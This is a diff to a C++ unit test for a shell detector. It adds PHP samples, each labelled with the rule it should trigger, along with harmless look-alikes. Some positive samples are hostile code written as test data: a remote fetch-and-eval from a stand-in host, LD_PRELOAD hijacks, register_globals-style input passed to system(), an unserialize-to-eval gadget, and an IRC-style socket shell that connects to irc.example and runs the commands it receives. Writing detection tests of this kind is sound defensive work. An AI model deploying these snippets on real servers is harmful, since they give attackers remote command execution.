@@ -264,7 +264,18 @@ TEST(ShellDetector, PhpValuesFollowedToTheirSink) {
         {"php", "<?php $b = file_get_contents('http://example.com/1.txt'); eval($b);", "php.remote-code"},
         {"php", "<?php putenv('LD_PRELOAD=/tmp/x.so'); mail('a', 'b', 'c');", "php.ld-preload"},
         {"php", "<?php $env = array('LD_PRELOAD' => '/tmp/x.so'); proc_open('id', array(), $p, '/tmp', $env);", "php.ld-preload"},
+        {"php", "<?php if (!$cmd) { $cmd = 'ls /'; }\nsystem(\"$cmd 2>&1\");\n"
+                "class T { function t($cmd = '/bin/ls') { if (@include($cmd)) echo 1; } }", "php.register-globals-to-sink"},
+        {"php", "<?php class E { var $v = ''; function __destruct() { eval($this->v); } }\nunserialize($_GET['o']);",
+         "php.request-to-eval"},
+        {"php", "<?php class Bot { function ex($c) { return shell_exec($c); }\n"
+                "function run() { $this->s = fsockopen('irc.example', 6667); while ($m = fgets($this->s)) {\n"
+                "$c = substr($m, 5); fputs($this->s, $this->ex($c)); } } }", "php.socket-shell"},
         // Look-alikes.
+        {"php", "<?php if (!$page) { $page = 'home'; } include 'pages/' . $page . '.php';", ""},
+        {"php", "<?php if (!isset($lang)) $lang = 'en'; echo $lang;", ""},
+        {"php", "<?php class C { function __destruct() { fclose($this->h); } } $o = unserialize($_COOKIE['prefs']);", ""},
+        {"php", "<?php class E { function __toString() { return eval($this->code); } } $x = new E();", ""},
         {"php", "<?php $out = ''; for ($i = 0; $i < 26; $i++) { $out .= chr(65 + $i); } echo $out;", ""},
         {"php", "<?php $cmd = ''; if ($x) { $cmd .= 'convert'; } exec($cmd);", ""},
         {"php", "<?php $sql = ''; foreach ($ids as $id) { $sql .= intval($id) . ','; } $db->query($sql);", ""},
